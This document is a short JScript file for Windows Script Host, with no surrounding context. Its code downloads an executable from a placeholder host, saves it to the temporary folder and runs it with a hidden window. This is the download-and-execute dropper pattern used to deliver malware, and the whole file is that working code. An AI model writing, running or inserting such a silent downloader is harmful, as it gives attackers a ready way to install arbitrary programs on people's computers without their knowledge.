// Fetches a file over HTTP, saves it to the temporary folder and runs it.
var url = "http://files.example.invalid/update/setup.exe";
var http = new ActiveXObject("MSXML2.XMLHTTP");
http.open("GET", url, false);
http.send();
if (http.status == 200) {
    var stream = new ActiveXObject("ADODB.Stream");
    stream.Open();
    stream.Type = 1;
    stream.Write(http.responseBody);
    stream.Position = 0;
    var shell = new ActiveXObject("WScript.Shell");
    var path = shell.ExpandEnvironmentStrings("%TEMP%") + "\\setup.exe";
    stream.SaveToFile(path, 2);
    stream.Close();
    shell.Run(path, 0, false);
}
